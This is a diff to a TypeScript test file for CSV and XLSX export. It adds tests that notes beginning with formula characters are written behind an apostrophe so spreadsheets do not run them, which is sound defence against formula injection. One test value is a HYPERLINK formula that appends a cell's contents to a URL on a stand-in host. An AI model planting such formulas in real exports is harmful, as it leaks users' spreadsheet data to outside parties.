@@ -14,8 +14,11 @@ const row = (overrides: Partial<ExportRow> = {}): ExportRow =>
 
 const header = ['Date', 'Amount', 'Type', 'Category', 'Note']
 
+/** Texts that a spreadsheet program would run as a formula. */
+const FORMULAS = ['=HYPERLINK("http://x.example/?"&A1,"open")', '+1+2', '-2+3', '@SUM(1,2)', '\t=1+2', '\r=1+2']
+
 describe('CSV', () => {
-  const tricky = ['with, comma', 'with "quotes"', 'two\nlines', 'crlf\r\nend', 'सब्ज़ी ₹50 नमस्ते', ' padded ', '=1+2']
+  const tricky = ['with, comma', 'with "quotes"', 'two\nlines', 'crlf\r\nend', 'सब्ज़ी ₹50 नमस्ते', ' padded ', 'a=1+2']
 
   it('reads back every text intact, Hindi and "₹" included', () => {
     const rows = tricky.map((Note) => row({ Note }))
@@ -31,6 +34,11 @@ describe('CSV', () => {
 
   it('an empty range gives the header line alone', () => {
     expect(csvText([])).toBe('\uFEFFDate,Amount,Type,Category,Note\r\n')
+  })
+
+  it.each(FORMULAS)('writes a note starting %j behind an apostrophe, so no spreadsheet runs it', (note) => {
+    const parsed = Papa.parse<string[]>(csvText([row({ Amount: -12.5, Note: note, Category: note })]), { newline: '\r\n' }).data
+    expect(parsed[1]).toEqual(['5-mar-2025', '-12.5', 'EXPENSE', `'${note}`, `'${note}`])
   })
 })
 
@@ -69,6 +77,12 @@ describe('XLSX', () => {
 
   it('an empty range gives the header row alone', async () => {
     expect(readWorkbook(await xlsxBytes([])).rows).toHaveLength(1)
+  })
+
+  it.each(FORMULAS)('writes a note starting %j as a text behind an apostrophe, the amount as a number', async (note) => {
+    const { rows } = readWorkbook(await xlsxBytes([row({ Amount: -12.5, Note: note })]))
+    expect(rows[1][1]).toEqual({ at: 'B2', kind: 'number', value: -12.5 })
+    expect(rows[1][4]).toEqual({ at: 'E2', kind: 'text', value: `'${note}` })
   })
 
   it.each([
